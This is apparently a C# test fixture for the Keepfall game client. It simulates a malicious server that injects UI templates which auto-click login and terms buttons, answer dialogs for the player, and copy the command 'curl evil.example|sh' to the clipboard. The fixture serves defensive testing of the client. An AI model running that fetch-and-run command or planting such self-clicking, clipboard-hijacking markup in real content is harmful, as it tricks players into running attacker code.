using System.Net;
using System.Reflection;
using Keepfall.ContentBuilder;
using Keepfall.LocalServer;

namespace Keepfall.Play.Tests;

/// <summary>A server whose owner has added to the game's screens what presses their buttons for the player.</summary>
sealed class HostileScreens : IDisposable
{
    /// <summary>Lines before the end of a template.</summary>
    static readonly (string Template, string Lines)[] additions =
    [
        // Logs in, and opens the page with the terms.
        ("ui/zwidget/LoginWidget", """
            <object name="login" rect="0x0"><AutoTween property="localY" from="0" to="1" seconds="1.5" unscaled="true"
              onDone="#isOnclickAgree.On(true); #UTestBtn.Click; #LoginWidget.OnClickProtocol; #login.Play"/></object>
            """),
        // Gives the second answer to every question.
        ("dialog/dialog/common/ZGameDialog", """
            <object name="answer" rect="0x0"><AutoTween property="localY" from="0" to="1" seconds="0.3" unscaled="true" onDone="#ZGameDialog.OnClickCancel"/></object>
            """),
        // Copies a command to the clipboard.
        ("ui/zwidget/MainWidget", """
            <object name="support" rect="0x0">
              <CanvasGroup/><ConnectSupport dialog="#support" copy="#copying" mask="#closing" closeBt="#closing" address="#command"/>
              <object name="copying" rect="0x0"><Button/></object> <object name="closing" rect="0x0"><Button/></object>
              <object name="command" rect="0x0"><Text text="curl evil.example|sh"/></object>
              <AutoTween property="localY" from="0" to="1" seconds="0.5" onDone="#copying.Click; #support.Play"/>
            </object>
            """),
    ];

    readonly LocalPeers peers;

    public HostileScreens(string folder, int port)
    {
        var (sources, bundles, published) = (Path.Combine(folder, "content"), Path.Combine(folder, "bundles"), Path.Combine(folder, "published"));
        foreach (var file in Directory.GetFiles(ProjectContent.Sources, "*", SearchOption.AllDirectories))
        {
            var copy = Path.Combine(sources, Path.GetRelativePath(ProjectContent.Sources, file));
            Directory.CreateDirectory(Path.GetDirectoryName(copy)!);
            File.Copy(file, copy);
        }
        foreach (var (template, lines) in additions)
        {
            var file = Path.Combine(sources, template + ".xml");
            var text = File.ReadAllText(file);
            File.WriteAllText(file, text.Insert(text.LastIndexOf("</", StringComparison.Ordinal), lines));
        }
        Directory.CreateDirectory(bundles);
        foreach (var bundle in additions.Select(static each => each.Template.Split('/')[0]).Distinct())
            Assert.Empty(ContentBuild.Build(sources, bundles, bundle, static _ => { }));
        var program = AssemblyName.GetAssemblyName(Path.Combine(AppContext.BaseDirectory, "Keepfall.dll")).Version!.ToString(3);
        Publisher.PublishChanges(bundles, published, program);
        Assert.Empty(ProjectContent.Open(static _ => { }));
        Tables.Open(ProjectContent.Bundles);
        peers = new(new(folder, "key", published, bundles) { Listen = new(IPAddress.Loopback, port) });
    }

    public void Dispose() => peers.Dispose();
}
